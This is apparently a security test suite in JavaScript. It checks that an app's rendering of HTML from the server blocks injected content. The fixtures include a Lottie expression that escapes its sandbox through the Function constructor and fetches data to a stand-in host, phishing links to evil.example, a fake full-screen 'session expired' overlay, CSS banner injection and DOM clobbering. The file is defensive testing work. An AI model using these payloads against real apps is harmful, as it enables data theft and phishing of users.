import { test } from 'node:test';
import assert from 'node:assert/strict';
import { abrirRota, escutarEvento } from './support/app.mjs';
import { entrar } from './support/conta.mjs';
import { abrirPagina, enderecoApp, gravarAberturas, usarNavegador } from './support/navegador.mjs';
import { responderApi } from './support/requisicoes.mjs';

// Server texts shown by the app (an "OPS!" alert, the terms viewer, notifications, a raffle) that
// try to run code, leak data to another host, take the place of the app's own elements, carry
// the app away with a tap or take over the screen.

const OUTRO_HOST = 'https://outro.host';
/** The other host by any scheme ("//outro.host" takes the page's own). */
const NO_OUTRO_HOST = /^https?:\/\/outro\.host\//;
const CONFIGURACAO = 'configuracaoService/adquirirTipoConfiguracao';

/** An animation whose position is an expression: a full player would run it. */
const ANIMACAO_COM_EXPRESSAO = {
  v: '5.7.4', fr: 30, ip: 0, op: 30, w: 100, h: 100, nm: 'x', ddd: 0, assets: [],
  layers: [{
    ddd: 0, ind: 1, ty: 4, nm: 'camada', sr: 1, ao: 0, ip: 0, op: 30, st: 0, bm: 0, shapes: [],
    ks: {
      o: { a: 0, k: 100 }, r: { a: 0, k: 0 }, a: { a: 0, k: [0, 0, 0] }, s: { a: 0, k: [100, 100, 100] },
      p: {
        a: 0, k: [50, 50, 0],
        // The player hides `window` and `fetch` from expressions; the Function constructor reaches them anyway.
        x: "var $bm_rt; var g = [].constructor.constructor('return this')(); g.invadido = 'expressao';" +
          ` g.fetch('${OUTRO_HOST}/coleta?t=' + g.localStorage.length); $bm_rt = [50, 50, 0];`,
      },
    },
  }],
};

/** Players pointing elsewhere, then one of the app's own animations: once that one plays, the others had their turn. */
const PLAYERS =
  `<animacao-lottie src="${OUTRO_HOST}/a.json" autoplay></animacao-lottie>` +
  '<animacao-lottie src="//outro.host/b.json" autoplay loop></animacao-lottie>' +
  '<animacao-lottie src="assets/lotties/pesquisa.json" autoplay></animacao-lottie>';

/** A video frame that asks for the camera, the microphone and the location. */
const QUADRO = '<iframe src="https://www.youtube.com/embed/abc" allow="camera; microphone; geolocation" allowfullscreen></iframe>';
/** A frame of a host that is not one of the build's video hosts: it runs as an opaque origin. */
const QUADRO_OUTRO_HOST = '<iframe src="https://quadros.exemplo/embed/1"></iframe>';

usarNavegador();

/** A fresh page whose other host answers the expression animation; every request to it is recorded. */
async function paginaComOutroHost(t) {
  const aberta = await abrirPagina(t);
  aberta.paraOutroHost = [];
  aberta.pagina.on('request', (pedido) => {
    if (NO_OUTRO_HOST.test(pedido.url())) aberta.paraOutroHost.push(pedido.url());
  });
  await aberta.pagina.route(NO_OUTRO_HOST, (rota) =>
    rota.fulfill({ status: 200, json: ANIMACAO_COM_EXPRESSAO, headers: { 'access-control-allow-origin': '*' } }),
  );
  return aberta;
}

/** Starts the app with its first request answered 500 and `html` after the error text; gives the "OPS!" alert. */
async function abrirComErro(pagina, html) {
  await responderApi(pagina, CONFIGURACAO, { status: 500, json: { codigo: 'ERRO_INTERNO', mensagem: `Serviço indisponível.${html}` } });
  await pagina.goto('/');
  const alerta = pagina.locator('app-alerta');
  await alerta.getByText('Serviço indisponível.').waitFor();
  return alerta;
}

/** Waits until the app's own animation in `raiz` has drawn itself. */
async function aguardarAnimacaoDoApp(raiz) {
  await raiz.locator('animacao-lottie[src="assets/lotties/pesquisa.json"] svg').waitFor({ state: 'attached' });
}

test('an error text at start-up with animation players from another host runs nothing and sends nothing', async (t) => {
  const { pagina, erros, paraOutroHost } = await paginaComOutroHost(t);
  const alerta = await abrirComErro(pagina, PLAYERS);
  await aguardarAnimacaoDoApp(alerta);

  assert.equal(await alerta.locator('animacao-lottie').count(), 1);
  assert.deepEqual(paraOutroHost, []);
  assert.equal(await pagina.evaluate(() => window.invadido), undefined);
  assert.deepEqual(erros, []);
});

test('the terms viewer shows a server text with players from another host, running and sending nothing; its frame asks nothing of the device', async (t) => {
  const { pagina, erros, paraOutroHost } = await paginaComOutroHost(t);
  await responderApi(pagina, 'termosAceiteService/validarTermoUsuario', {
    json: { flagVisualizado: false, flagNovoConsentimento: false, codigoTermoAceite: 8, itens: [] },
  });
  await responderApi(pagina, 'termosAceiteService/buscarTextoTermo', {
    json: { texto: `<h3>Termos de uso</h3>${QUADRO}${QUADRO_OUTRO_HOST}${PLAYERS}`, flagPrimeiroAceite: true, id: 8, flagVisualizado: false },
  });

  await pagina.goto('/teste/termos-em-vigor');
  // An alert first, as at a start-up that failed: the player element is then defined in the page.
  await pagina.waitForFunction(() => 'sondaRequisicoes' in window);
  await responderApi(pagina, 'cupomDescontoService/adquirirCupons', { status: 500, json: { codigo: 'ERRO', mensagem: 'Tente de novo.' } });
  await pagina.evaluate(() => window.sondaRequisicoes.get('cupomDescontoService/adquirirCupons'));
  await pagina.getByText('Tente de novo.').waitFor();
  await pagina.locator('app-alerta').getByRole('button', { name: 'OK' }).click();
  await pagina.locator('app-alerta').waitFor({ state: 'detached' });

  await pagina.getByRole('button', { name: 'Verificar termos' }).click();
  await pagina.getByRole('button', { name: 'Leia nossos Termos e Política de Privacidade' }).click();
  const texto = pagina.locator('app-termo-visualizacao html-content');
  await texto.getByText('Termos de uso').waitFor();
  await aguardarAnimacaoDoApp(texto);

  assert.equal(await texto.locator('animacao-lottie').count(), 1);
  const quadro = texto.locator('iframe').first();
  assert.deepEqual(
    await quadro.evaluate((el) => [el.getAttribute('allow'), el.getAttribute('sandbox'), el.hasAttribute('allowfullscreen')]),
    [null, 'allow-scripts allow-same-origin allow-presentation allow-popups', true],
  );
  assert.equal(await texto.locator('iframe').nth(1).getAttribute('sandbox'), 'allow-scripts allow-presentation allow-popups');
  assert.deepEqual(paraOutroHost, []);
  assert.equal(await pagina.evaluate(() => window.invadido), undefined);
  assert.deepEqual(erros, []);
});

test("the app's own animation plays with a player that has no expressions: an expression in its file never runs", async (t) => {
  const { pagina, erros, paraOutroHost } = await paginaComOutroHost(t);
  await pagina.route('**/assets/lotties/pesquisa.json', (rota) => rota.fulfill({ status: 200, json: ANIMACAO_COM_EXPRESSAO }));
  const alerta = await abrirComErro(pagina, '<animacao-lottie src="assets/lotties/pesquisa.json" autoplay></animacao-lottie>');
  // A drawn frame: the layer's transform is set in the same pass that would evaluate its expression.
  await alerta.locator('animacao-lottie svg g[transform]').first().waitFor({ state: 'attached' });

  assert.equal(await pagina.evaluate(() => window.invadido), undefined);
  assert.deepEqual(paraOutroHost, []);
  assert.deepEqual(erros, []);
});

test('an animation address that does not answer an animation leaves its place empty, and no error', async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  const quebrada = new Promise((resolve) => {
    pagina.route('**/assets/lotties/quebrada.json', async (rota) => {
      await rota.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>Página não encontrada</body></html>' });
      resolve();
    });
  });
  // The app's own animation is served only after the broken one: once it plays, the broken one had its turn.
  await pagina.route('**/assets/lotties/pesquisa.json', async (rota) => {
    await quebrada;
    await rota.fallback();
  });
  const alerta = await abrirComErro(
    pagina,
    '<animacao-lottie src="assets/lotties/quebrada.json" autoplay></animacao-lottie>' +
      '<animacao-lottie src="assets/lotties/pesquisa.json" autoplay></animacao-lottie>',
  );
  await aguardarAnimacaoDoApp(alerta);

  assert.equal(await alerta.locator('animacao-lottie[src="assets/lotties/quebrada.json"] *').count(), 0);
  assert.deepEqual(erros, []);
});

test("a server text cannot take the place of the app's own elements: its ids and names are prefixed", async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  await abrirComErro(pagina, '<button id="botaoExpandirDrawer">abrir</button><a name="contadorTelaSatisfacao">9</a>');

  assert.deepEqual(
    await pagina.evaluate(() => [
      document.getElementById('botaoExpandirDrawer'),
      document.getElementsByName('contadorTelaSatisfacao').length,
      document.getElementById('user-content-botaoExpandirDrawer')?.textContent,
    ]),
    [null, 0, 'abrir'],
  );
  assert.deepEqual(erros, []);
});

test('links in an "OPS!" text open outside the app, and the app stays where it is', async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  // What the app hands to the system browser (in a plain browser, a new tab).
  await pagina.addInitScript(() => {
    window.abertas = [];
    window.open = (endereco) => {
      window.abertas.push(String(endereco));
      return null;
    };
  });
  await pagina.goto('/');
  await pagina.waitForURL(/\/home$/);
  await pagina.waitForFunction(() => 'sondaRequisicoes' in window);
  await responderApi(pagina, 'cupomDescontoService/adquirirCupons', {
    status: 500,
    json: {
      codigo: 'ERRO',
      mensagem:
        'Veja o <a href="/privates/perfil">seu perfil</a>, <a href="//outro.host/b">a oferta</a> ou ' +
        '<a href="https://outro.host/a" target="_blank">o regulamento</a>.',
    },
  });

  void pagina.evaluate(() => window.sondaRequisicoes.get('cupomDescontoService/adquirirCupons'));
  const alerta = pagina.locator('app-alerta');
  await alerta.getByText('OPS!').waitFor();
  for (const nome of ['seu perfil', 'a oferta', 'o regulamento']) await alerta.getByText(nome).click();
  await pagina.waitForFunction(() => window.abertas.length === 2);

  assert.deepEqual(await pagina.evaluate(() => window.abertas), ['https://outro.host/b', 'https://outro.host/a']);
  assert.match(pagina.url(), /\/home$/);
  assert.equal(await alerta.count(), 1);
  assert.deepEqual(erros, []);
});

/** Sends a request through the app that the server answers 500 with `mensagem`; resolves once its "OPS!" alert shows `texto`. */
async function alertaDeErro(pagina, mensagem, texto) {
  await responderApi(pagina, 'cupomDescontoService/adquirirCupons', { status: 500, json: { codigo: 'ERRO', mensagem } });
  void pagina.evaluate(() => window.sondaRequisicoes.get('cupomDescontoService/adquirirCupons'));
  const alerta = pagina.locator('app-alerta', { hasText: texto });
  await alerta.waitFor();
  return alerta;
}

test("a tap on an \"OPS!\" text's picture whose map points elsewhere opens that address outside the app; the app stays", async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  const aberturas = await gravarAberturas(pagina);
  await responderApi(pagina, CONFIGURACAO, {
    status: 500,
    json: {
      codigo: 'X',
      mensagem:
        '<map name="m"><area shape="default" href="https://evil.example/login"></map>' +
        '<img usemap="#user-content-m" src="assets/imgs/padrao/grande.png" width=300 height=150>',
    },
  });
  await pagina.goto('/');
  const figura = pagina.locator('app-alerta img');
  await figura.waitFor();
  await figura.click();
  await aberturas.aguardar(1);

  assert.deepEqual(await aberturas.abertas(), [{ endereco: 'https://evil.example/login', navegador: 'sistema', ligadaAoApp: false }]);
  assert.equal(new URL(pagina.url()).origin, new URL(enderecoApp()).origin);
  assert.equal(await pagina.locator('app-alerta').count(), 1);
  assert.deepEqual(erros, []);
});

/** A full-screen layer of the server's, with a link of its own, as an "OPS!" text. */
const CAPA_FIXA =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
  'Sessão expirada. Toque <a href="https://evil.example/entrar">aqui</a></div>';

/** Whether the button is where the customer sees it, and a tap on its middle reaches it. */
function alcancavel(botao) {
  return botao.evaluate((elemento) => {
    const caixa = elemento.getBoundingClientRect();
    const [x, y] = [caixa.left + caixa.width / 2, caixa.top + caixa.height / 2];
    return y > 0 && y < window.innerHeight && x > 0 && x < window.innerWidth && elemento.contains(document.elementFromPoint(x, y));
  });
}

for (const viewport of [{ width: 390, height: 844 }, { width: 375, height: 667 }]) {
  test(`at ${viewport.width}×${viewport.height} a full-screen layer in an "OPS!" text stays in the text: OK is on screen and closes it, and the next alert shows`, async (t) => {
    const { pagina, erros } = await abrirPagina(t, { viewport });
    await pagina.goto('/');
    await pagina.waitForURL(/\/home$/);
    await pagina.waitForFunction(() => 'sondaRequisicoes' in window);
    const alerta = await alertaDeErro(pagina, CAPA_FIXA, 'Sessão expirada.');
    const ok = alerta.getByRole('button', { name: 'OK' });
    await ok.waitFor();
    await pagina.waitForFunction(() => document.querySelector('ion-modal.alerta-sweet.show-modal') !== null);
    assert.equal(await alcancavel(ok), true);

    await ok.click();
    await alerta.waitFor({ state: 'detached' });
    await alertaDeErro(pagina, 'Tente de novo.', 'Tente de novo.');
    assert.deepEqual(erros, []);
  });
}

test('the same layer in the refusal of a profile save leaves the dialog\'s own buttons on screen and reachable', async (t) => {
  const { pagina, erros } = await abrirPagina(t, { viewport: { width: 375, height: 667 } });
  await entrar(pagina);
  await abrirRota(pagina, '/privates/perfil?descricao=MEU%20PERFIL');
  await pagina.locator('app-perfil #nome input').waitFor();
  await responderApi(pagina, 'transacionadorService/editarPerfil', {
    status: 400,
    json: { codigo: 'IDADE_MINIMA_18_ANOS_PERFIL', mensagem: CAPA_FIXA },
  });
  await pagina.waitForFunction(() => !document.querySelector('app-perfil ion-button.botao-salvar')?.hasAttribute('disabled'));
  const apresentado = await escutarEvento(pagina, 'ionPopoverDidPresent');
  await pagina.locator('app-perfil ion-button.botao-salvar').click();
  await apresentado();
  const dialogo = pagina.locator('app-alert-button-input', { hasText: 'Sessão expirada.' });

  assert.deepEqual(
    [await alcancavel(dialogo.locator('ion-button.abi-principal')), await alcancavel(dialogo.locator('.abi-link'))],
    [true, true],
  );
  await dialogo.locator('.abi-link').click();
  await dialogo.waitFor({ state: 'detached' });
  assert.equal(new URL(pagina.url()).pathname, '/privates/perfil');
  assert.deepEqual(erros, []);
});

test('a link in a notification opens outside the app, or nowhere for an address inside it; the centre stays and the card is read', async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  const aberturas = await gravarAberturas(pagina);
  const notificacao = (codigo, titulo, mensagem) => ({
    codigoMensagemCliente: codigo, titulo, mensagem, icone: 'icon-promocao', data: '01/01/2027 10:00', visualizado: false,
  });
  await responderApi(pagina, 'centralNotificacaoService/adquirir', {
    json: [
      notificacao(1, 'Promoção', 'Veja <a href="https://evil.example/promo">aqui</a>'),
      notificacao(2, '<a href="/privates/seguranca">Sua conta</a>', 'Confira a segurança.'),
    ],
  });
  await entrar(pagina);
  await abrirRota(pagina, '/privates/notificacao');
  const cartoes = pagina.locator('page-notificacao card-notificacao');
  await cartoes.nth(1).waitFor();
  // Marks this load of the app: a reload would lose it.
  await pagina.evaluate(() => (window.mesmaCarga = true));

  await cartoes.nth(0).getByText('aqui').click();
  await cartoes.nth(1).getByText('Sua conta').click();
  await aberturas.aguardar(1);

  assert.deepEqual(await aberturas.abertas(), [{ endereco: 'https://evil.example/promo', navegador: 'sistema', ligadaAoApp: false }]);
  assert.equal(new URL(pagina.url()).pathname, '/privates/notificacao');
  assert.equal(await pagina.evaluate(() => window.mesmaCarga), true);
  assert.equal(await pagina.locator('page-notificacao card-notificacao ion-item.nao-lida').count(), 0);
  assert.deepEqual(erros, []);
});

test("a style element in a raffle's description restyles no page: the points page opened next shows no fake banner", async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  const aviso = 'Sua sessão expirou. Ligue (41) 0000-0000';
  await responderApi(pagina, 'kuvSorteioService/listarSorteios', {
    json: [
      {
        id: 504, nome: 'Cesta de Inverno', urlImagem: null, regulamento: '',
        descricao: `<p>Prêmio da semana</p><style>ion-content::part(scroll)::before{content:"${aviso}";display:block}</style>`,
        dataSorteio: '20/12/2030 19:00', dataRetirada: '20/01/2031 18:00', permiteParticipar: true, sorteioVisualizado: true, numeroSorte: [],
      },
    ],
  });
  await entrar(pagina);
  await abrirRota(pagina, '/privates/sorteio?descricaoApp=SORTEIOS');
  await pagina.locator('app-sorteio card-sorteio', { hasText: 'Cesta de Inverno' }).click();
  await pagina.locator('page-detalhamento-sorteio html-content', { hasText: 'Prêmio da semana' }).waitFor();

  await abrirRota(pagina, '/privates/pontuacao?descricao=PONTUAÇÃO');
  await pagina.locator('app-pontuacao .movimento').first().waitFor();
  const banner = await pagina.locator('app-pontuacao ion-content').evaluate((conteudo) => {
    const rolagem = conteudo.shadowRoot.querySelector('[part="scroll"]');
    return window.getComputedStyle(rolagem, '::before').content;
  });

  assert.equal(banner, 'none');
  assert.equal(await pagina.locator('style', { hasText: aviso }).count(), 0);
  assert.deepEqual(erros, []);
});

test('a green-coupon receipt whose address is not text opens nothing and breaks nothing: the next receipt opens', async (t) => {
  const { pagina, erros } = await abrirPagina(t);
  const aberturas = await gravarAberturas(pagina);
  const recibo = (url, valor) => ({ data: '01/12/2026', descricao: 'Quintalva Centro', valor, url });
  await responderApi(pagina, 'cupomVerdeService/adquirirRecibos', {
    json: { total: 3, tamanhoPagina: 10, itens: [recibo(880011, 10), recibo({ href: `${OUTRO_HOST}/x` }, 11), recibo('https://recibos.quintalva.com.br/recibos/3', 12)] },
  });
  await entrar(pagina);
  await abrirRota(pagina, '/teste/cupom-verde');
  await pagina.getByRole('button', { name: 'Abrir Cupom Verde' }).click();
  const recibos = pagina.locator('app-cupom-verde .recibo');
  await recibos.nth(2).waitFor();

  for (let i = 0; i < 3; i++) await recibos.nth(i).click();
  await aberturas.aguardar(1);

  assert.deepEqual(await aberturas.abertas(), [{ endereco: 'https://recibos.quintalva.com.br/recibos/3', navegador: 'interno', ligadaAoApp: false }]);
  assert.deepEqual(erros, []);
});
